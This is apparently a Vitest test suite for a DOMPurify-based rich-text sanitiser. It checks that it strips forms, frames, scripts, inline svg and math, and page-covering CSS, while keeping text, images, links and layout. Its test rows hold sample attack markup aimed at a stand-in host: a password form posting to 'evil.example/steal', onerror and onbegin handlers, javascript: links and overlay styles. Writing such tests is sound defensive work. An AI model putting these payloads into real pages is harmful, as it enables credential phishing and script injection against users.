// @vitest-environment jsdom
// jsdom parses as a browser does; happy-dom lets event handlers through DOMPurify.
import { describe, expect, it } from 'vitest'
import { SANITISED_KEPT, sanitisedCount, sanitizeHtml } from '@/components/rich-text'

/**
 * Reads the cleaned markup back as elements, so the checks concern what a browser would build and
 * not how the string is spelt. Scripts inserted through innerHTML do not run, and the box is never
 * attached to the page.
 */
const parse = (html: string) => {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/**
 * One selector for all rows below: whatever a row puts in, none of these elements may come out.
 */
const DROPPED = 'script, style, form, input, button, select, textarea, option, iframe, frame, object, embed, svg, math, link, meta, base'

describe('rich text sanitiser', () => {
  // The last column is the text that must survive. Labels, button captions and option texts stay
  // when their element is dropped, while the contents of scripts, style sheets, svg and math go
  // with it.
  it.each([
    ['a form that posts what is typed elsewhere', '<form action="https://evil.example/steal" method="post"><label>密码</label><input name="pw" type="password"><button>提交</button></form>', '密码提交'],
    ['controls outside a form', '<input form="f" formaction="https://evil.example"><select><option>1</option></select><textarea>说明</textarea>', '1说明'],
    ['a frame and an object', '<iframe src="https://evil.example"></iframe><object data="https://evil.example/x.swf"></object><embed src="x.swf">', ''],
    ['scripts and handlers', '<script>alert(1)</script><img src="x.png" onerror="alert(1)"><a href="javascript:alert(1)">点</a>', '点'],
    ['a style sheet and a base address', '<style>body{display:none}</style><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css">', ''],
    ['svg and math', '<svg><animate onbegin="alert(1)"></animate></svg><math><mi>x</mi></math>', ''],
  ])('drops %s', (_case, html, text) => {
    const out = parse(sanitizeHtml(html))
    expect(out.querySelector(DROPPED)).toBeNull()
    // Looks at the markup as a string to catch what the selector cannot: handler attributes,
    // script addresses and links to the foreign host left on elements that are kept.
    expect(out.innerHTML).not.toMatch(/\son\w+=|javascript:|evil\.example/i)
    expect(out.textContent).toBe(text)
  })

  // Declarations that place a box over the page go, offsets and z-index included, and the others
  // stay. When nothing is left, as with the sticky box, the attribute itself is gone, hence null.
  it.each([
    ['a fixed full-screen box', 'position:fixed;inset:0;z-index:99999;background:red', 'background: red;'],
    ['an absolutely placed box', 'position: absolute; top: -100px; left: 0; color: blue', 'color: blue;'],
    ['a sticky one', 'position:sticky;bottom:0', null],
  ])('takes the placing out of %s and keeps the rest of its style', (_case, style, kept) => {
    const box = parse(sanitizeHtml(`<div style="${style}">框</div>`)).querySelector('div')!
    expect(box.textContent).toBe('框')
    expect(box.getAttribute('style')).toBe(kept)
  })

  it('drops the classes that would bring in the app overlays', () => {
    expect(sanitizeHtml('<div class="van-overlay">x</div>')).toBe('<div>x</div>')
  })

  it('keeps text, pictures, links and layout', () => {
    const html =
      '<h3>标题</h3><p style="text-align:center">正文<strong>粗</strong><br><a href="https://shop.example/a">链接</a></p>' +
      '<ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table><p><img src="/img/a.svg" alt="图" style="width:100%"></p>'
    const out = parse(sanitizeHtml(html))
    expect(out.querySelector('h3')?.textContent).toBe('标题')
    // The style comes back rewritten in the browser's own form, with a space and a closing
    // semicolon, so it cannot be compared with the input as it was typed.
    expect(out.querySelector('p')?.getAttribute('style')).toBe('text-align: center;')
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://shop.example/a')
    // An svg file shown through an img is kept; it is the inline svg element that is dropped.
    expect(out.querySelector('img')?.getAttribute('src')).toBe('/img/a.svg')
    expect(out.querySelector('img')?.getAttribute('style')).toBe('width: 100%;')
    // One each of strong, br, li and td.
    expect(out.querySelectorAll('strong, br, li, td')).toHaveLength(4)
  })

  // Values that are not strings give an empty string instead of throwing, so a text field missing
  // from an answer can be passed straight in.
  it.each([null, undefined, 42, ''])('gives nothing for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })

  it('keeps a bounded number of cleaned texts, the latest used last, and gives the same result from them', () => {
    const first = '<p style="position:fixed;color:red">先</p><script>alert(1)</script>'
    const cleaned = sanitizeHtml(first)
    // Three times as many different texts as are kept, plus the first one, force older entries
    // out. The count afterwards must equal the limit exactly: the store fills up but does not grow
    // past it.
    for (let n = 0; n < SANITISED_KEPT * 3; n++) {
      sanitizeHtml(`<p>第${n}段</p>`)
      // used again all along: never the oldest, so it stays
      expect(sanitizeHtml(first)).toBe(cleaned)
    }
    expect(sanitisedCount()).toBe(SANITISED_KEPT)
    expect(cleaned).toBe('<p style="color: red;">先</p>')
  })
})
